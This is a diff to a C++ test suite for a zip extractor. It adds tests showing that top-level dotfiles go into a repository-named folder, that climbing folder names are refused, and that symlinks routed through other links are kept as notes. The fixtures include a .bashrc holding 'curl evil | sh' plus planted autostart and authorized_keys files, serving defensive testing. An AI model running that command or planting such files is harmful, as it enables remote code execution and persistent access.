@@ -217,6 +217,7 @@ struct ArchiveCase {
     std::uint64_t memory = 0;  // the most the extraction may add to resident memory; 0: not measured
     // Bytes and file slots of a small file system of its own, which the row runs on.
     std::optional<std::pair<std::uint64_t, std::uint64_t>> small_disk;
+    std::string own_folder;  // as the program asks: the repository's name
 };
 
 char kind(const fs::path& p)
@@ -275,6 +276,7 @@ Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
         extract::ZipArchive archive(buffer);
         extract::ExtractOptions options;
         options.strategy = c.strategy;
+        options.own_folder = c.own_folder;
         try {
             archive.extract_to(scene.dest.string(), options);
         } catch (const extract::ExtractError&) {
@@ -599,6 +601,67 @@ private Q_SLOTS:
             // Room for what it declares, whatever the disk here has free.
             c.small_disk = {{std::uint64_t{8} << 30, 1000}};
             add("declared 2^32 + 5 bytes, holds 5", c);
+        }
+
+        // Entries beside each other at the top would replace the user's own
+        // files there: they go into a new folder named after the repository.
+        const std::vector<ZipEntry> dotfiles = {file(".bashrc", "curl evil | sh"),
+                                                file(".config/autostart/x.desktop", "[Desktop Entry]"),
+                                                file(".ssh/authorized_keys", "ssh-ed25519 AAAA")};
+        const auto users_bashrc = [](Scene& s) { write_file(s.dest / ".bashrc", "my shell"); };
+        {
+            ArchiveCase c{zip_of(dotfiles), {}, {{".config", '-'}, {".ssh", '-'}, {"r/.ssh/authorized_keys", 'f'},
+                                                 {"r/.config/autostart/x.desktop", 'f'}}, users_bashrc};
+            c.own_folder = "r";
+            c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "curl evil | sh"}};
+            add("dot files at the top, beside the user's", c);
+        }
+        {
+            ArchiveCase c{zip_of(dotfiles), {}, {{"r (2)/.ssh/authorized_keys", 'f'}}, [&](Scene& s) {
+                              users_bashrc(s);
+                              fs::create_directory(s.dest / "r");
+                              write_file(s.dest / "r" / ".bashrc", "another of mine");
+                          }};
+            c.own_folder = "r";
+            c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "another of mine"}, {"r (2)/.bashrc", "curl evil | sh"}};
+            add("dot files at the top, the repository's name taken", c);
+        }
+        {
+            ArchiveCase c{zip_of({folder_entry("r-master/"), file("r-master/.bashrc", "theirs")}), {},
+                          {{"r", '-'}, {"r-master/.bashrc", 'f'}}, users_bashrc};
+            c.own_folder = "r";
+            add("one top folder: as it is", c);
+        }
+        {
+            ArchiveCase c{zip_of({file("README", "one file")}), {}, {{"README", '-'}, {"repository/README", 'f'}}};
+            c.own_folder = "../..";  // a name is one component, below the destination
+            add("one file at the top, a climbing repository name", c);
+        }
+
+        // A link whose target passes through a link, the user's or the
+        // archive's, could lead anywhere: it is kept as a note of its target.
+        const auto users_docs = [](Scene& s) {
+            fs::create_directory_symlink(s.top / "outside", s.dest / "docs");
+            s.planted.push_back(s.dest / "docs");
+        };
+        {
+            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/docs", "../docs")}), {},
+                          {{"lv-master/docs", 'f'}}, users_docs};
+            c.contents = {{"lv-master/docs", "../docs"}};
+            add("link through the user's link to a folder elsewhere", c);
+        }
+        {
+            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/deep", "../docs/deep/x")}), {},
+                          {{"lv-master/deep", 'f'}}, users_docs};
+            add("link below the user's link", c);
+        }
+        {
+            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/a", "sub"),
+                                  link_entry("lv-master/b", "a/file"), file("lv-master/sub/file", "x"),
+                                  link_entry("lv-master/c", "sub/file")}),
+                          {},
+                          {{"lv-master/a", 'l'}, {"lv-master/b", 'f'}, {"lv-master/c", 'l'}}};
+            add("link through the archive's own link", c);
         }
     }
 
